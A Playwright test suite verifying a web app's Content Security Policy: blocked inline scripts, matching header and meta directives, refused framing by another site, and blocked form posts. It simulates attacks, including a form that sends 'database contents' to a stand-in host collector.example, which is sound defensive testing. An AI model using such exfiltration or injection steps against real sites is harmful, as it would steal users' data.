import { expect, test, type Page } from '@playwright/test';
import { AppPage } from './support/appPage';

interface Violation {
  directive: string;
  blocked: string;
  sample: string;
}

/** Collects every CSP violation the page reports, from before its first script runs. */
async function recordViolations(page: Page): Promise<() => Promise<Violation[]>> {
  // The init script runs again in each new document, so a reload starts with an empty list.
  await page.addInitScript(() => {
    const seen: Violation[] = [];
    (window as unknown as { __violations: Violation[] }).__violations = seen;
    document.addEventListener('securitypolicyviolation', (event) => {
      // Copies plain strings, because the event object itself would not survive the trip out of
      // the page.
      seen.push({ directive: event.effectiveDirective, blocked: event.blockedURI, sample: event.sample });
    });
  });
  return () => page.evaluate(() => (window as unknown as { __violations: Violation[] }).__violations);
}

function directives(policy: string): Map<string, string[]> {
  // "object-src 'none'; base-uri 'self';" gives two entries; the empty piece after the last
  // semicolon is dropped by the filter.
  return new Map(
    policy
      .split(';')
      .map((part) => part.trim().split(/\s+/))
      .filter((words) => words[0])
      .map(([name, ...sources]) => [name ?? '', sources]),
  );
}

test.describe('content security policy', () => {
  test('the app starts, opens its database and installs its service worker with no violation', async ({ page }) => {
    const violations = await recordViolations(page);
    const errors: string[] = [];
    page.on('console', (message) => {
      if (message.type() === 'error') errors.push(message.text());
    });
    page.on('pageerror', (error) => errors.push(error.message));

    const app = new AppPage(page);
    await app.open();
    await app.expectReady();
    expect(app.hasLog('Successfully completed migration version 21')).toBe(true);
    await page.evaluate(async () => {
      await navigator.serviceWorker.ready;
      await document.fonts.load('700 16px "Roboto Condensed"', 'Kč');
    });
    // A second start runs from the service worker's cache, under the same policy.
    await page.reload();
    await app.expectReady();

    expect(await violations()).toEqual([]);
    expect(errors).toEqual([]);
  });

  test('the policy is enforced: an injected inline script is blocked and reported', async ({ page }) => {
    const violations = await recordViolations(page);
    const app = new AppPage(page);
    await app.open();
    await app.expectReady();
    const ran = await page.evaluate(async () => {
      const script = document.createElement('script');
      script.textContent = 'window.__inlineRan = true;';
      document.body.append(script);
      await new Promise((resolve) => setTimeout(resolve, 50));
      return (window as unknown as { __inlineRan?: boolean }).__inlineRan === true;
    });
    expect(ran).toBe(false);
    // Once for the page's meta policy and once for the server's header: both are enforced.
    const reported = await violations();
    expect(reported.length).toBeGreaterThan(0);
    expect(reported).toEqual(
      reported.map(() => expect.objectContaining({ directive: 'script-src-elem', blocked: 'inline' })),
    );
  });

  test('the page and the server carry one strict policy, and the page has no inline code', async ({
    page,
    request,
  }) => {
    const response = await request.get('/');
    const html = await response.text();
    const header = response.headers()['content-security-policy'];
    const app = new AppPage(page);
    await app.open();
    const meta = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');
    expect(meta).not.toBeNull();
    // The header adds what a meta element cannot carry.
    expect(header).toBe(`${meta}; frame-ancestors 'none'`);
    expect(meta).not.toContain('frame-ancestors');

    const policy = directives(meta ?? '');
    expect(policy.get('script-src')).toEqual(["'self'", "'wasm-unsafe-eval'"]);
    expect(policy.get('style-src')).toEqual(["'self'"]);
    expect(policy.get('worker-src')).toEqual(["'self'"]);
    expect(policy.get('object-src')).toEqual(["'none'"]);
    expect(policy.get('base-uri')).toEqual(["'self'"]);
    expect(policy.get('form-action')).toEqual(["'self'"]);
    expect(policy.get('connect-src')).toEqual(["'self'"]);
    expect(policy.get('font-src')).toEqual(["'self'"]);
    expect(policy.get('img-src')).toEqual(["'self'", 'blob:', 'data:']);
    expect([...policy.values()].flat()).not.toContain("'unsafe-inline'");
    expect([...policy.values()].flat()).not.toContain("'unsafe-eval'");

    // Every script is a file, no style element, no inline handler or style attribute.
    expect(html).not.toMatch(/<script(?![^>]*\ssrc=)[^>]*>/i);
    expect(html).not.toMatch(/<style[\s>]/i);
    expect(html).not.toMatch(/\s(on[a-z]+|style)\s*=/i);
  });

  test('another site cannot show the app in a frame', async ({ page, baseURL }) => {
    const app = `${baseURL}/`;
    await page.route('http://framing.example/**', (route) =>
      route.fulfill({
        contentType: 'text/html',
        body: `<!doctype html><title>Cizí</title><iframe src="${app}" width="800" height="600"></iframe>`,
      }),
    );
    await page.goto('http://framing.example/');
    const child = () =>
      page
        .frames()
        .find((candidate) => candidate !== page.mainFrame())
        ?.url();
    // Chromium puts its error page in place of a refused frame.
    await expect.poll(child).toBe('chrome-error://chromewebdata/');
    await expect(page.frameLocator('iframe').locator('#root')).toHaveCount(0);

    // The same page framing the app served without the header shows it: the header is what refuses.
    await page.route(`${baseURL}/**`, async (route) => {
      const response = await route.fetch();
      const headers = { ...response.headers() };
      delete headers['content-security-policy'];
      await route.fulfill({ response, headers });
    });
    await page.reload();
    await expect.poll(child).toBe(app);
    // The app runs there (and, kept from its storage in a foreign frame, says so).
    await expect(page.frameLocator('iframe').getByRole('heading', { name: 'Chyba databáze' })).toBeVisible();
    // The database worker may still be fetching its engine through the route when the test ends.
    await page.unrouteAll({ behavior: 'ignoreErrors' });
  });

  test("a form cannot send the app's data to another site", async ({ page }) => {
    const violations = await recordViolations(page);
    let received = 0;
    await page.route('http://collector.example/**', (route) => {
      received += 1;
      return route.fulfill({ contentType: 'text/html', body: 'přijato' });
    });
    const app = new AppPage(page);
    await app.open();
    await app.expectReady();
    const url = page.url();
    await page.evaluate(() => {
      const form = document.createElement('form');
      form.method = 'post';
      form.action = 'http://collector.example/collect';
      const field = document.createElement('input');
      field.name = 'data';
      field.value = 'obsah databáze';
      form.append(field);
      document.body.append(form);
      form.submit();
    });
    await expect
      .poll(async () => (await violations()).map((violation) => violation.directive))
      .toContain('form-action');
    expect(received).toBe(0);
    // The app stays where it was (read from the page: the refused navigation is never finished).
    expect(page.url()).toBe(url);
    expect(await page.evaluate(() => document.querySelector('button[aria-label="Otevřít menu"]') !== null)).toBe(true);
  });
});
